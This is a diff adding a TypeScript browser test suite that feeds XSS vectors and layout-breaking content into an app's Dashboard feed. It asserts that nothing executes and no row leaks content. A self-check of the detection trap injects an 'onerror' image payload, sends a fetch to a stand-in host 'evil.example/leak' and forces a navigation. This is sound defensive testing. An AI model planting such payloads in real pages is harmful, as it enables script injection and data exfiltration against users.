@@ -1,0 +1,98 @@
+import { describe, expect, it } from "vitest";
+import { type AppSession, startApp } from "./app-session";
+import { useBrowser } from "./browser";
+import type { HostileData } from "./hostile-api";
+import { breakouts, LAYOUT_ATTACKS } from "./layout";
+import { waitForScreen } from "./screens";
+import { PlacementBook, XSS_VECTORS } from "./xss-corpus";
+
+const browser = useBrowser();
+const CUSTOMER = { id: 1, userId: 1, email: "hostile@x.ng", name: "Ada", state: 1, state_name: "Lagos" };
+const DASHBOARD_CUT = 300;
+const BATCH = 1000;
+
+/** A signed-in app whose feed and draw requests return the whole list, whatever limit they ask for. */
+async function hostileApp(): Promise<AppSession> {
+  const data: HostileData = { posts: [], draws: [], unredeemed: 1000 };
+  data.replies = {
+    next_feeds_get: () => ({ feeds: data.posts }),
+    // A count far above any page, so that "Next >>" always asks again.
+    feeds_get: () => ({ feeds: Array.from({ length: 100_000 }, () => 0) }),
+    next_raffles_get: () => ({ raffles: data.draws, unredeemed: data.unredeemed }),
+  };
+  return startApp(browser(), { stored: JSON.stringify(CUSTOMER), bypassCSP: true, data });
+}
+
+/** Shows `posts` on the Dashboard (through "Next >>") and waits for their rows and a moment more. */
+async function showPosts(app: AppSession, posts: object[]): Promise<void> {
+  app.api.data.posts = posts;
+  const before = app.api.sent("next_feeds_get").length;
+  await app.page.getByRole("button", { name: "Next >>" }).click();
+  await app.api.waitFor("next_feeds_get", before + 1);
+  await app.page.waitForFunction(
+    (n) => document.querySelectorAll(".feed-row").length === n && !document.querySelector("#app > .loading-overlay"),
+    posts.length,
+    { timeout: 30_000 },
+  );
+  // Load errors, autofocus, toggles and animations fire after the rows are drawn.
+  await app.page.waitForTimeout(250);
+}
+
+async function expectNothingRan(app: AppSession, book: PlacementBook, label: string): Promise<void> {
+  const ran = await app.trap.ranVectors();
+  const hits = await app.trap.all();
+  console.log(`${label}: vectors that ran: ${ran.size} of ${book.size}`);
+  expect(book.describe(ran)).toEqual([]);
+  expect(hits).toEqual([]);
+}
+
+describe("hostile content in posts and draws", () => {
+  it("the trap notices a script that runs, a foreign request and a navigation", async () => {
+    const app = await hostileApp();
+    try {
+      await waitForScreen(app.page, "Dashboard");
+      await app.page.evaluate(() => {
+        document.body.insertAdjacentHTML("beforeend", "<img src=x onerror=__xss(7)>");
+        void fetch("http://evil.example/leak").catch(() => {});
+      });
+      await expect.poll(() => app.trap.ranVectors().then((r) => [...r])).toEqual([7]);
+      await expect.poll(() => app.trap.outside.map((h) => h.kind)).toEqual(["foreign-request"]);
+      await app.page.evaluate(() => {
+        location.href = "/elsewhere";
+      });
+      await expect.poll(() => app.trap.outside.map((h) => h.kind)).toContain("navigation");
+    } finally {
+      await app.close();
+    }
+  });
+
+  it("Dashboard: every vector whole and cut at every position runs nothing, and no row lets content out", async () => {
+    const book = new PlacementBook();
+    const app = await hostileApp();
+    try {
+      await waitForScreen(app.page, "Dashboard");
+      const whole = XSS_VECTORS.map((_v, i) => ({
+        title: book.whole("Dashboard title", i),
+        created_at: book.whole("Dashboard date", i),
+        image: book.whole("feed picture name", i),
+        body: book.whole("Dashboard body", i),
+      }));
+      const layout = LAYOUT_ATTACKS.map((body) => ({ title: "layout", image: "p.png", body }));
+      await showPosts(app, [...whole, ...layout]);
+      expect(await breakouts(app.page, ".feed-row")).toEqual([]);
+      const cuts = book.cuts(`Dashboard body cut at ${DASHBOARD_CUT}`, DASHBOARD_CUT);
+      for (let start = 0; start < cuts.length; start += BATCH) {
+        await showPosts(
+          app,
+          cuts
+            .slice(start, start + BATCH)
+            .map((body, i) => ({ title: `cut ${start + i}`, image: "p.png", body })),
+        );
+        expect(await breakouts(app.page, ".feed-row")).toEqual([]);
+      }
+      await expectNothingRan(app, book, "Dashboard");
+    } finally {
+      await app.close();
+    }
+  });
+});
